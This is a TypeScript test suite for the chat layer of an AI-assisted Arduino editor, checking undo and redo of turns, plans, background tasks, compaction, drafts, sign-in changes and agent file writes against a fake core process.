test('a plan leaves the chat with the reply that made it, and only with that', async () => {
  const steps = [{ id: 's1', title: 'wire', status: 'pending', batch: 1 }] as PlanStep[]
  // Reads the plan out of the latest save, so each check is about what is stored and not just
  // about the state on screen.
  const saved = () => sent('ai:saveSession').at(-1).plan?.steps
  fakeCore.answer('ai:compactPreview', () => ({
    summaryMessage: { role: 'user', content: 'sum' },
    foldedCount: 2,
  }))
  await talk('a')
  await send('b')
  fakeCore.send('ai:planUpdate', { sessionId: aiStore.getState().currentSessionId!, steps } as never)
  await answer('B')
  await talk('c')
  await undoTurn('conversation')
  expect([saved(), sent('ai:followMessages').at(-1)]).toMatchObject([steps, { plan: { steps } }])
  await undoTurn()
  // The save and the report to the core process both have to drop the plan; otherwise one side
  // would go on with steps that the chat no longer knows.
  expect([saved(), sent('ai:followMessages').at(-1).plan]).toEqual([undefined, undefined])
  await redoTurn()
  expect([saved(), sent('ai:followMessages').at(-1)]).toMatchObject([steps, { plan: { steps } }])

  await deleteMessage(aiStore.getState().chatMessages[0]!)
  // Counted after the deletion, which may itself be reported, and before the compaction, which
  // must not be.
  const told = sent('ai:followMessages').length
  await previewCompaction()
  confirmCompaction()
  await settle()
  expect([saved(), sent('ai:followMessages').length]).toEqual([steps, told])
})

// An undo reports the messages themselves, a redo just their ids.
test('the core process hears which messages have left and come back, and which a new turn replaces', async () => {
  await talk('a', 'b')
  const [, , b, answerToB] = aiStore.getState().chatMessages
  await undoTurn()
  await redoTurn()
  expect(sent('ai:followMessages')).toMatchObject([
    { left: [{ id: b!.id, role: 'user', content: 'b' }, { id: answerToB!.id }], returned: [] },
    { left: [], returned: [b!.id, answerToB!.id] },
  ])
  void retryLastMessage()
  await settle()
  // The third report comes from Retry. It names the new turn as the replacement, which the undo
  // and redo before it do not have.
  expect(sent('ai:followMessages').map(({ replacedBy }) => replacedBy)).toEqual([
    undefined,
    undefined,
    turns.at(-1)!.id,
  ])
})

// At the moment of the move `a` runs, "typed" waits and a plan has arrived. All three must reach
// the background task, and the message must not wait here as well.
test('a task moves to the background with its plan and what was typed, and is not asked for again', async () => {
  fakeCore.answer('agents:start', () => ({ ok: true, sessionId: 'bg_1' }))
  await send('a')
  await send('typed')
  fakeCore.send('ai:plan', { decisionId: '1', plan: '1. Solder' })
  await transferToBackground()
  // The open steps of the plan are given up in this chat, since the work on them goes on
  // elsewhere.
  expect(sent('ai:planSkipOpenSteps')).toHaveLength(1)
  expect(sent('agents:start')).toMatchObject([
    { prompt: 'a', messages: [{}, { content: '1. Solder' }, { content: 'typed' }, {}] },
  ])
  await send('b')
  // The roles still alternate after the move, so "typed" does not stand as an unanswered request
  // right before `b`.
  expect(
    sent('ai:agent')
      .at(-1)
      .messages.map(({ role }: ChatMessage) => role),
  ).toEqual(['user', 'assistant', 'user', 'assistant', 'user'])
})

// A plan still waiting for a decision goes on in plan mode; one that was approved may write,
// although the preference still says "plan".
test.each([
  ['that waits', 'plan', () => {}],
  ['that is approved', 'write', () => decidePlan('approve')],
])('the work on a plan %s moves to the background as "%s"', async (_what, mode, decide) => {
  fakeCore.answer('agents:start', () => ({ ok: true, sessionId: 'bg_1' }))
  preferences.setState({ agentMode: 'plan' })
  await send('a')
  aiStore.setState({ sessionProject: { path: '/w/Lamp', type: 'arduino' } })
  fakeCore.send('ai:plan', { decisionId: '1', plan: '1. Solder' })
  decide()
  await transferToBackground()
  expect(sent('agents:start')).toMatchObject([{ mode }])
})

// The undo empties the chat, and the save that follows already has the neutral title. The next
// request then gives a new one, so nothing of the first stays behind.
test('the title of a chat goes with the request that it was taken from', async () => {
  await send('My password is x')
  await answer('Noted')
  await undoTurn()
  await talk('a')
  expect(sent('ai:saveSession').map(({ title }) => title)).toEqual(['My password is x', 'New Chat', 'a'])
})

// Emptying the composer ends the edit, so `c` is added at the end. In the second round the text
// changes without being emptied, and `d` replaces `b` and all after it.
test('an edited message replaces all that follows, unless the composer was emptied first', async () => {
  await talk('a', 'b')
  await editAndResend(aiStore.getState().chatMessages[0]!)
  noteTypedText('')
  await talk('c')
  await editAndResend(aiStore.getState().chatMessages[2]!)
  expect(chat().join()).toBe('a,A,b,B,c,C')
  await talk('d')
  expect(chat().join()).toBe('a,A,d,D')
})

// The edit needs the composer and sets aside what was there. Sending gives it back at once, before
// any answer.
test('what was being written comes back once an edited message has gone out', async () => {
  await talk('a')
  noteTypedText('half a thought')
  await editAndResend(aiStore.getState().chatMessages[0]!)
  expect(composerStore.getState().text).toBe('a')
  sendMessage()
  expect([composerStore.getState().text, chat()]).toEqual(['half a thought', ['a', '']])
})

// Sending empties the composer, so the text, skills and attachments found there later must come
// from the message itself.
test('a message that is edited or rewound comes back with its attachments and skills', async () => {
  skillsStore.setState({ skills: [{ id: 's', name: 'tidy', prompt: 'Tidy.' } as SkillEntry] })
  const attachments = [{ path: '/w/a.txt', name: 'a.txt', content: 'a', kind: 'text' as const }]
  composerStore.setState({ skillIds: ['s'], attachments })
  await talk('a')
  const [request] = aiStore.getState().chatMessages
  const draft = { text: 'a', skillIds: ['s'], attachments }
  expect(composerStore.getState()).toMatchObject({ text: '', skillIds: [], attachments: [] })
  await editAndResend(request!)
  expect(composerStore.getState()).toMatchObject(draft)
  clearComposer()
  // A rewind made by hand, without files to take back, as this test is about the draft alone.
  await applyRewind({ target: request!, removedCount: 2, batches: [], settled: [] }, 'conversation')
  expect(composerStore.getState()).toMatchObject(draft)
  // As the search may have it: earlier versions did not note whose text it is.
  expect(sent('ai:followMessages')[0].left[0].content).toBe(sent('ai:agent')[0].messages[0].content)
})

// The editor goes where the agent writes, until the user opens a project during the turn; from
// then on that choice holds for the rest of it.
test('the workbench follows the agent into its project, but not out of one that the user opened meanwhile', async () => {
  vi.stubGlobal('window', new EventTarget())
  fakeCore.answer('workspace:setCurrent', () => '/w')
  const projectAt = (path: string) => ({ path, name: path, mainFile: '', files: [], projectType: 'generic' })
  fakeCore.answer('project:listFiles', ({ projectPath }) => projectAt(projectPath))
  const agentWrites = async (path: string) => {
    fakeCore.send('ai:fileChanged', { path, content: '' })
    await settle()
    return editorStore.getState().project?.path
  }
  await editorStore.getState().openProject(projectAt('/w/a'))
  await send('a')
  expect(await agentWrites('/w/b/b.ino')).toBe('/w/b')
  // Neither a file of a library nor one lying directly in the workspace belongs to a project, so
  // both leave the editor where it is.
  expect(await agentWrites('/w/libraries/Servo/Servo.h')).toBe('/w/b')
  expect(await agentWrites('/w/notes.txt')).toBe('/w/b')
  await editorStore.getState().openProject(projectAt('/w/mine'))
  expect(await agentWrites('/w/b/c.ino')).toBe('/w/mine')
  expect(workplaceStore.getState().path).toBe('/w/b')
  // The file that the agent wrote gets a tab but does not become the active one, so the user's
  // view does not jump.
  expect(editorStore.getState()).toMatchObject({ openFiles: [{ id: '/w/b/c.ino' }], activeFileId: null })
  await answer('A')
  await send('b')
  // The user's choice counted for the last turn; in the new one the editor follows again.
  expect(await agentWrites('/w/b/c.ino')).toBe('/w/b')
  await answer('B')
  await editorStore.getState().closeSketch()
})

// The files were changed in one project while another is open now, so the question must name the
// one that would be changed.
test('what an undo, a redo or a rejection would change in a project that is no longer open needs a yes', async () => {
  const paths = ['/w/old/a.ino']
  fakeCore.answer('ai:turnBatches', () => turns.map(({ id }) => ({ userMessageId: id, paths })))
  fakeCore.answer('ai:undoLastTurn', () => ({ ...NO_FILES, reverted: [{ path: paths[0], linesChanged: 1 }] }))
  fakeCore.answer('git:reviewRejectHunk', () => ({ ok: true, applied: 1, skipped: [] }))
  const [hunk, file] = [{ id: '0' }, { absPath: paths[0], relPath: 'a.ino', hunks: [] }]
  // The order matters: the redo can run because the undo before it was confirmed.
  const steps: [channel: string, step: () => Promise<void>][] = [
    ['ai:undoLastTurn', undoTurn],
    ['ai:redoLastTurn', redoTurn],
    ['git:reviewRejectHunk', () => rejectChangeHunk(file as never, hunk as never)],
  ]
  const open = (path: string) =>
    editorStore.setState({ project: { path, name: '', mainFile: '', files: [], projectType: 'generic' } })
  open('/w/old')
  await talk('a')
  open('/w/copy')
  for (const [channel, step] of steps) {
    // The refusal comes first. The count of 0 after it proves that nothing was sent, and the count
    // of 1 after the yes that one request was.
    for (const isConfirmed of [false, true]) {
      // Not awaited, since the step hangs until the question is answered below.
      const done = step()
      await vi.waitFor(() => expect(confirmStore.getState().open?.question).toContain('/w/old'))
      confirmStore.getState().open?.answer(isConfirmed)
      await done
      expect(sent(channel)).toHaveLength(isConfirmed ? 1 : 0)
    }
  }
  editorStore.setState({ project: null })
})

// The preview folds the first two messages. What is said between preview and confirmation must be
// kept, not overwritten by an older copy of the chat.
test('a compaction keeps what was said since its preview, and never lands in another conversation', async () => {
  fakeCore.answer('ai:compactPreview', () => ({
    summaryMessage: { role: 'user', content: 'sum' },
    foldedCount: 2,
  }))
  await talk('a', 'b')
  await previewCompaction()
  void previewCompaction(8)
  const shown = () => compactionStore.getState().compaction
  // While the new preview loads, the old one stays visible with its 3 turns; 8 shows once the
  // answer is there.
  expect(shown()).toMatchObject({ isLoading: true, keepTurns: 3, preview: { foldedCount: 2 } })
  await settle()
  expect(shown()).toMatchObject({ keepTurns: 8 })
  await talk('c')
  confirmCompaction()
  // The summary stands for `a` and its reply. `c` came after the preview and is still there.
  expect(chat().join()).toBe('sum,b,B,c,C')

  await previewCompaction()
  newChat()
  // The preview belongs to the conversation that was left, so confirming now must leave the new,
  // empty one alone.
  confirmCompaction()
  expect([chat(), shown()]).toEqual([[], undefined])
})

// The turn is cut off with half a reply, an undecided plan and a waiting message, and all of it
// must be in the save.
test('a conversation that is left in mid-turn is saved as it stands and says so, and leaves nothing behind', async () => {
  fakeCore.answer('ai:loadSession', ({ sessionId }) => ({
    id: sessionId,
    title: 'B',
    messages: [{ id: '1', role: 'user', content: 'b' }],
  }))
  await send('a')
  await send('queued')
  fakeCore.send('ai:onAgentStream', { content: 'Half', done: false })
  fakeCore.send('ai:plan', { decisionId: '1', plan: '1. Solder' })
  await loadSession('other')
  await answer('late')
  // The reply holds the streamed text, then the plan, then a note that the conversation was left.
  const content = `Half\n\n1. Solder\n\n${t('ai.turn.left')}`
  expect(sent('ai:saveSession').at(-1)).toMatchObject({
    title: 'a',
    messages: [{}, { content }, { content: 'queued' }],
  })
  // The late answer has not reached the other chat, nothing there can be undone, the queued
  // message started no second turn, and the old turn was cancelled once.
  expect([chat(), aiStore.getState().undoStack, turns.length, sent('ai:cancelAgent').length]).toEqual([
    ['b'],
    [],
    1,
    1,
  ])
})

// With an empty chat the draft belongs to no conversation and stays through both changes. A
// running turn is saved and cancelled when its project closes.
test('closing the project ends its conversation, and a draft in an empty chat outlasts it and a sign-in', async () => {
  noteTypedText('draft')
  await editorStore.getState().closeSketch()
  newChat()
  expect(composerStore.getState().text).toBe('draft')
  await send('a')
  await editorStore.getState().closeSketch()
  expect([chat(), sent('ai:saveSession').at(-1)?.title, sent('ai:cancelAgent').length]).toEqual([[], 'a', 1])
})

// The three ways out are tried twice: with a new text, which stays, and with an edit, which leaves
// with its chat while the text it had pushed aside returns.
test.each([
  ['a new chat', newChat],
  ['a look at another', () => loadSession(`after ${turns.length} turns`)],
  ['closing the project', () => editorStore.getState().closeSketch()],
])('%s leaves a new message to be sent, and takes an edited one along', async (_what, leave) => {
  fakeCore.answer('ai:loadSession', ({ sessionId }) => ({ id: sessionId, title: 'B', messages: [] }))
  await talk('a')
  noteTypedText('ten minutes of work')
  await leave()
  expect([chat(), composerStore.getState().text]).toEqual([[], 'ten minutes of work'])
  clearComposer()
  await talk('b')
  noteTypedText('half a thought')
  await editAndResend(aiStore.getState().chatMessages[0]!)
  await leave()
  expect([chat(), composerStore.getState().text]).toEqual([[], 'half a thought'])
  clearComposer()
})

// Text for an old request belongs to its chat, while "mine" is a new message and follows the user
// around.
test('a request that came back out of a chat leaves with it, as far as it was written anew, and returns with it', async () => {
  const chats = { one: ['a', 'b'], two: ['c'] }
  fakeCore.answer('ai:loadSession', ({ sessionId: id }: { sessionId: keyof typeof chats }) => ({
    id,
    title: '',
    messages: chats[id].map((content) => ({ id: content, role: 'user', content })),
  }))
  const shown = () => composerStore.getState().text
  await loadSession('one')
  noteTypedText('mine')
  const [a, b] = aiStore.getState().chatMessages
  // The rewind puts `b` into the composer and sets "mine" aside; leaving for the other chat brings
  // "mine" back.
  await applyRewind({ target: b!, removedCount: 1, batches: [], settled: [] }, 'conversation')
  noteTypedText('b, written anew')
  await loadSession('two')
  expect(shown()).toBe('mine')
  await loadSession('one')
  expect(shown()).toBe('b, written anew')

  await editAndResend(a!)
  noteTypedText('a, written anew')
  await loadSession('two')
  // Editing `a` pushes the rewritten `b` aside, and from then on it counts as a draft like "mine".
  // The two are joined, older first.
  expect(shown()).toBe('mine\n\nb, written anew')
  await loadSession('one')
  await send('A')
  // The edit of `a` has survived the change of chat: "A" replaces both old messages instead of
  // being added after them.
  expect([chat(), shown()]).toEqual([['A', ''], 'mine\n\nb, written anew'])
  clearComposer()
})

// In both directions the chat on screen is emptied, but not before it is saved under its title.
test('a sign-in and a sign-out each begin a new conversation', async () => {
  fakeCore.answer('auth:login', () => ({ ok: true, user: { username: 'ada' } }))
  for (const change of [() => login('ada', 'p'), logout]) {
    await send('a')
    await change()
    expect([chat(), sent('ai:saveSession').at(-1)?.title]).toEqual([[], 'a'])
  }
})

test('the chat and what is typed wait for who signs in to go on, and for nobody else', async () => {
  fakeCore.answer('auth:login', ({ username }) => ({ ok: true, user: { username } }))
  fakeCore.answer('auth:getProfile', () => ({ error: 'expired', code: 'SIGNED_OUT' }))
  // The rounds build on each other. Ada finds the chat of the first round and goes on with it,
  // hence two exchanges in the second; Bob gets an empty chat and composer.
  for (const [who, typed, found] of [
    ['ada', 'half', ['a', 'A', 'half']],
    ['ada', '', ['a', 'A', 'a', 'A', '']],
    ['bob', 'half', ['']],
  ] as const) {
    await talk('a')
    noteTypedText(typed)
    await login(who, 'p')
    expect([...chat(), composerStore.getState().text]).toEqual(found)
  }
})

// Signing out and coming back as the same user leaves the text alone. It goes when Bob signs in,
// not at the sign-out before that.
test('what is typed outlasts a sign-out, until somebody else signs in', async () => {
  fakeCore.answer('auth:login', ({ username }) => ({ ok: true, user: { username } }))
  await login('ada', 'p')
  noteTypedText('half')
  for (const change of [logout, () => login('ada', 'p'), logout]) {
    await change()
    expect(composerStore.getState().text).toBe('half')
  }
  await login('bob', 'p')
  expect(composerStore.getState().text).toBe('')
})

// A reply that has a start but no duration was never finished. That is the one difference between
// "cut" and "whole".
test('a conversation whose last turn ended with the program says so, and can undo it', async () => {
  const reply = { id: '2', role: 'assistant', content: 'Half', startedAt: 1 }
  fakeCore.answer('ai:loadSession', ({ sessionId }) => ({
    id: sessionId,
    title: 'B',
    messages: [
      { id: '1', role: 'user', content: 'b' },
      sessionId === 'cut' ? reply : { ...reply, durationMs: 1 },
    ],
  }))
  await loadSession('cut')
  expect(turnStore.getState().error?.message).toBe(t('ai.error.brokeOff'))
  await undoTurn()
  // The undo works although this run of the program has started no turn: the id comes from the
  // loaded message.
  expect([sent('ai:undoLastTurn'), chat()]).toMatchObject([[{ userMessageIds: ['1'] }], []])
  await loadSession('whole')
  expect(turnStore.getState().error).toBeUndefined()
})

// Looking at the report and leaving it saves nothing under the task's id.
test("the chat of a scheduled run stays its task's, and goes on as one's own with the first message", async () => {
  const report = {
    currentSessionId: 'sched_task_run',
    chatMessages: [{ id: 'r', role: 'user', content: 'Look.' }],
  }
  showConversation(report as never)
  newChat()
  await settle()
  expect(sent('ai:saveSession')).toEqual([])
  showConversation(report as never)
  await talk('why?')
  const { sessionId, messages } = sent('ai:saveSession')[0]
  // With the first message the chat gets an id of its own, and the report goes along: three
  // messages are the report, the question and the reply. The agent is given the same new id.
  expect([sessionId, messages.length]).toEqual([expect.not.stringMatching('^sched_'), 3])
  expect(sent('ai:agent')).toMatchObject([{ sessionId }])
})

test('a conversation that is deleted in mid-turn is not saved again', async () => {
  await send('a')
  await deleteSession(aiStore.getState().currentSessionId!)
  // Counted after the deletion, so that any further save, which would bring the conversation back,
  // is noticed.
  const saves = sent('ai:saveSession').length
  await answer('late')
  expect([sent('ai:saveSession').length, chat()]).toEqual([saves, []])
})

// Provider `b` stays and its default is the second of its models, so neither the first in its list
// nor another provider may be chosen.
test('a hosted model that is gone gives way to its provider’s default', async () => {
  preferences.setState({ activeModelId: 'b-old' })
  fakeCore.answer('ai:getBuiltinModels', () => [
    { provider: 'a', defaultModel: '1' },
    { provider: 'b', availableModels: ['1', '2'], defaultModel: '2' },
  ])
  await loadBuiltinModels()
  expect(preferences.getState().activeModelId).toBe('b-2')
})

test('what is typed in the editor is saved before the agent starts, and a Stop meanwhile holds it back', async () => {
  vi.stubGlobal('window', new EventTarget())
  const edit = (text: string) => editorStore.getState().updateFileContent('/w/p/a.ino', text)
  editorStore.setState({ openFiles: [], staleFiles: {} })
  editorStore.getState().openFile('/w/p/a.ino', 'old')
  fakeCore.answer('project:readFile', () => 'old')
  edit('mine')
  await send('a')
  const channels = fakeCore.requests.map(({ channel }) => channel)
  // The agent works on the files on disk, so the user's edit has to be there before the turn
  // begins.
  expect(channels.indexOf('project:save')).toBeLessThan(channels.indexOf('ai:agent'))
  await answer('A')

  edit('more')
  noteTypedText('b')
  sendMessage()
  stopTurnAndQueue()
  await settle()
  // Stop came while the save was still under way. The message is in the chat, but no second turn
  // was asked for.
  expect([turns.length, chat()]).toEqual([1, ['a', 'A', 'b']])

  // A save that fails does not hold the message back: the next request still goes out and makes
  // the second turn.
  fakeCore.answer('project:save', () => Promise.reject(new Error('no space')))
  edit('lost?')
  await send('c')
  expect(turns).toHaveLength(2)
})

// `a.ino` is open with unsaved text in each row. The last column lists the contents of the tabs in
// order, so "mine" means that the edit has survived.
test.each([
  ['the agent’s file opens', { path: '/w/p/b.h' }, ['mine', 'new']],
  ['one that was cut is read whole', { path: '/w/p/b.h', cut: true }, ['mine', 'whole']],
  ['a binary one does not open', { path: '/w/p/b.bin', binary: true }, ['mine']],
  ['nor one of a copy elsewhere', { path: '/tmp/copy/a.ino' }, ['mine']],
  ['nor one that the user restored', { path: '/w/p/b.h', source: 'user' }, ['mine']],
  ['unsaved edits outlive the agent’s write', { path: '/w/p/a.ino' }, ['mine']],
  ['and its deletion', { path: '/w/p/a.ino', deleted: true }, ['mine']],
  ['but not the user’s own restoring', { path: '/w/p/a.ino', source: 'user' }, ['new']],
] as const)('%s', async (_what, change, tabs) => {
  // Differs from the "new" that the event carries, which shows whether the editor took the event's
  // content or read the file itself.
  fakeCore.answer('project:readFile', () => 'whole')
  uiStore.setState({ currentWorkspace: '/w' })
  editorStore.setState({ openFiles: [], staleFiles: {} })
  editorStore.getState().openFile('/w/p/a.ino', 'old')
  editorStore.getState().updateFileContent('/w/p/a.ino', 'mine')
  // The row is spread last, so it can add a source, a cut or a deletion to a plain write.
  fakeCore.send('ai:fileChanged', { content: 'new', ...change })
  await settle()
  expect(editorStore.getState().openFiles.map(({ content }) => content)).toEqual(tabs)
})
